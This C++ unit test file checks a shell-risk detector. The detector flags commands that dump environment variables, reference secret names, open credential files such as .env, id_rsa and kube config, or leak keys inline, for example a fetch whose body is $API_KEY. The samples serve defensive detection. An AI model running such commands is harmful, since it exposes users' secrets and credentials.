#include "broker/shell_risk/env_refs.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "broker/shell_risk/test_render.hpp"

namespace tovrel::broker::shell_risk {
namespace {

using testing::segment_of;
using WordList = std::vector<std::string>;

TEST(Environment, ReadsEnvironment) {
  struct Case {
    WordList argv;
    bool reads;
  };
  const Case cases[] = {
      {{"env"}, true},
      {{"env", "-0"}, true},
      {{"env", "FOO=1", "make"}, false},
      {{"/usr/bin/printenv", "HOME"}, true},
      {{"jq", "-n", "env"}, true},
      {{"jq", "-n", "$ENV.HOME"}, true},
      {{"jq", ".env"}, false},
      {{"jq", "-n", "\"env\""}, false},
      {{"jq", "-n", "\"\\(env.X)\""}, true},
      {{"jq", "-n", "# env\n.a"}, false},
      {{"jq", "-n", "$env"}, false},
      {{"jq", "-n", "myenv"}, false},
      {{"yq", "strenv(X)"}, true},
      {{"cat", "/proc/self/environ"}, true},
      {{"cat", "/proc/"}, false},
      {{}, false},
  };
  for (const auto& c : cases) EXPECT_EQ(reads_environment(c.argv), c.reads) << ::testing::PrintToString(c.argv);
}

TEST(Environment, DumpsEnvironment) {
  EXPECT_TRUE(dumps_environment(segment_of({"export", "-p"})));
  EXPECT_TRUE(dumps_environment(segment_of({"export"})));
  EXPECT_FALSE(dumps_environment(segment_of({"export", "A=1"})));
  EXPECT_TRUE(dumps_environment(segment_of({"set"})));
  EXPECT_FALSE(dumps_environment(segment_of({"set", "-e", "x"})));
  EXPECT_TRUE(dumps_environment(segment_of({"sudo", "-u", "root", "printenv"})));
  Segment redirect = segment_of({"echo", "x"});
  redirect.redirect_targets = {"/proc/1/environ"};
  EXPECT_TRUE(dumps_environment(redirect));
}

TEST(SecretReferences, NamesAndRefs) {
  EXPECT_TRUE(names_secret("echo $API_TOKEN_2", "API_TOKEN"));
  EXPECT_FALSE(names_secret("echo ${API_TOKENS}", "API_TOKEN"));
  EXPECT_TRUE(names_secret("echo ${API_TOKEN:-x}", "API_TOKEN"));
  EXPECT_FALSE(names_secret("echo ${API_TOKEN", "API_TOKEN"));
  EXPECT_TRUE(names_secret("os.getenv('API_TOKEN')", "API_TOKEN"));
  EXPECT_TRUE(names_secret("os.environ[\"API_TOKEN\"]", "API_TOKEN"));
  EXPECT_TRUE(names_secret("process.env.API_TOKEN", "API_TOKEN"));
  EXPECT_FALSE(names_secret("echo $api_token", "API_TOKEN"));

  WordList none;
  WordList names{"STRIPE"};
  EXPECT_TRUE(refs_secret("echo ${MY_API_KEY}", none));
  EXPECT_TRUE(refs_secret("echo $MONKEY", none));
  EXPECT_TRUE(refs_secret("echo ${{x_password}", none));
  EXPECT_FALSE(refs_secret("echo $HOME", none));
  EXPECT_FALSE(refs_secret("KEY=1", none));
  EXPECT_TRUE(refs_secret("$STRIPE", names));
}

TEST(SecretFiles, Paths) {
  struct Case {
    std::string path;
    bool secret;
  };
  const Case cases[] = {
      {"config/.env.local", true},  {".env.example", false},    {".ENV", false},
      {"Cert.P12", true},           {"/home/u/.kube/config", true}, {"my-serviceaccount.JSON", true},
      {"id_rsa.pub", true},         {"server.pem", true},       {"server.PEM", false},
      {"x/credentials", true},      {"app-credentials.json", true}, {"state.TFSTATE.backup", true},
      {"notes.txt", false},         {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(is_secret_file(c.path), c.secret) << c.path;
  EXPECT_FALSE(is_system_path("/etc"));
  EXPECT_TRUE(is_system_path("/usr/local/bin/tool"));
  EXPECT_TRUE(is_system_path("/private/etc/hosts"));
  EXPECT_FALSE(is_system_path("/ETC/x"));
}

TEST(SecretWords, InlineCodeAndNames) {
  EXPECT_TRUE(is_secret_word("tokens"));
  EXPECT_TRUE(is_secret_word("db-password-reset"));
  EXPECT_FALSE(is_secret_word("Token"));
  WordList none;
  EXPECT_TRUE(inline_code_leaks("print(os.environ)", none));
  EXPECT_FALSE(inline_code_leaks("x = os.environ['A']", none));
  EXPECT_FALSE(inline_code_leaks("console.log(1)", none));
  EXPECT_TRUE(inline_code_leaks("fetch('https://x', {body: $API_KEY})", none));
  EXPECT_TRUE(names_only(WordList{"--names-only"}));
  EXPECT_FALSE(names_only(WordList{"--", "--names-only"}));
  EXPECT_TRUE(names_only(WordList{"--keys-only=true"}));
  EXPECT_FALSE(names_only(WordList{"--NAMES-ONLY"}));
}

}  // namespace
}  // namespace tovrel::broker::shell_risk
